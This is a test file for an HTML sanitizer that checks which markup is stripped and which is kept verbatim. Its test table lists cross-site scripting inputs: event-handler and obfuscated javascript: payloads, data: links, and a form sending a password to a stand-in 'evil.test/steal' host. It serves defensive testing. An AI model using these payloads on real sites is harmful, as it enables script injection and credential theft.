/*
 * Feeds HTML fragments to the sanitizer and compares the whole output string, so a leftover
 * attribute or a lost word fails a test just as a surviving script does. One table lists what is
 * removed, and a longer sample proves that ordinary markup is left alone.
 */
import { safeHtml } from '../safeHtml';

// What a user or a tenant may put into a mail, a post, a lesson or a document, and what is left of
// it to draw: formatting, lists, tables, https pictures and links; nothing that runs or leaves.
describe('shown HTML', () => {
  // Removal works at different depths. A form loses its tags but keeps the word "Send", whereas a
  // closed script goes together with its content; one left open loses its tag and shows its code
  // as plain text. Within a style single declarations go, so width stays and position is dropped.
  // Link schemes are judged after character references and blanks are resolved, which is why
  // "&#106;avascript:" loses its href.
  it.each([
    ['a picture that runs its error handler', '<img src=x onerror="alert(1)">', '<img>'],
    [
      'an https picture with a handler and a fixed position',
      '<img src="https://cdn.test/p.png" onload="alert(1)" style="width:10px;position:fixed">',
      '<img src="https://cdn.test/p.png" style="width:10px;">',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['a javascript: link in character references', "<a href='&#106;avascript:alert(1)'>go</a>", '<a>go</a>'],
    ['a javascript: link broken by blanks', '<a href=" java\tscript:alert(1)">go</a>', '<a>go</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">go</a>', '<a>go</a>'],
    ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', '<img>'],
    ['a plain-http link', '<a href="http://x.test/a">go</a>', '<a>go</a>'],
    ['a frame of another host', '<iframe src="https://evil.test/"></iframe>after', 'after'],
    [
      'an object and an embed',
      '<object data="https://evil.test/x"></object><embed src="https://evil.test/y">z',
      'z',
    ],
    ['an svg that runs on load', '<svg onload="alert(1)"><circle r="1"/></svg>after', 'after'],
    [
      'a form that would send a password',
      '<form action="https://evil.test/steal"><input type="password" name="p"><button formaction="https://evil.test/">Send</button></form>',
      'Send',
    ],
    ['a script and a style sheet', '<script>alert(1)</script><style>body{display:none}</style>text', 'text'],
    ['a script left open', '<p>a</p><script>alert(1)', '<p>a</p>alert(1)'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">text', 'text'],
    ['a handler on any tag', '<p onclick="alert(1)" onmouseover=alert(2)>p</p>', '<p>p</p>'],
    ['a style that fetches', '<p style="background:url(https://track.test/p.gif)">p</p>', '<p style>p</p>'],
    ['a comment', 'a<!-- <script>alert(1)</script> -->b', 'ab'],
  ])('takes out %s', (_case, html, safe) => {
    expect(safeHtml(html)).toBe(safe);
  });

  // Output must equal input to the letter, including the blank inside the style and the escaped
  // ampersand, so permitted markup is not rewritten.
  it('keeps formatting, lists, tables, https pictures and https links', () => {
    const html =
      '<h2>Title</h2><p style="text-align:center; color:#333;">A <b>bold</b> <em>word</em></p>' +
      '<ul><li>one</li></ul><ol><li>two</li></ol>' +
      '<table><tr><th>h</th><td colspan="2">c</td></tr></table>' +
      '<img src="https://acme.example.test/uploads/a.png" alt="a">' +
      '<a href="https://acme.example.test/page?a=1&amp;b=2" title="t">link</a>';
    expect(safeHtml(html)).toBe(html);
  });

  it('shows an absent text as nothing', () => {
    expect(safeHtml(null)).toBe('');
    expect(safeHtml(undefined)).toBe('');
  });
});
